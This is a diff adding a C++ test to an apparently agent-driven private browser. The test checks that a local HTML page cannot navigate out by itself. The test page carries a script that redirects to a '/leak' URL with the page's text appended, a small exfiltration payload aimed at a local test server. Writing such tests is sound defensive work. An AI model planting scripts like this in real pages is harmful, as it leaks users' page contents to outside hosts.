@@ -180,6 +180,19 @@ TEST_F(PrivateBrowserTest, ShowsAFileWithThoseOfItsFolderAlone) {
   EXPECT_TRUE(server.requests().empty());
 }
 
+TEST_F(PrivateBrowserTest, ALocalPageGoesNowhereByItself) {
+  const Base::Path file = folder / "going.html";
+  serve("/leak", "leaked");
+  serve("/next", "<h1>Next</h1>");
+  Base::writeFile(file, "<h1>Going</h1><script>setTimeout(() => location = '" + server.address() +
+                            "/leak?' + document.body.innerText, 50)</script>");
+  browser->open("file://" + file.string(), "m1");
+  EXPECT_TRUE(eventually([&] { return browser->list()[0].page.find("/leak") != std::string::npos; }));
+  EXPECT_TRUE(server.requests().empty());
+  browser->open(server.address() + "/next", "m1");
+  EXPECT_TRUE(eventually([&] { return outline().find("Next") != std::string::npos; })) << "its agent may";
+}
+
 TEST_F(PrivateBrowserTest, KnowsAFormThatSignsIn) {
   serve("/other", "<input type=password aria-label=Framed>");
   show("<input aria-label=Account value=ann><input type=password aria-label=Secret>");
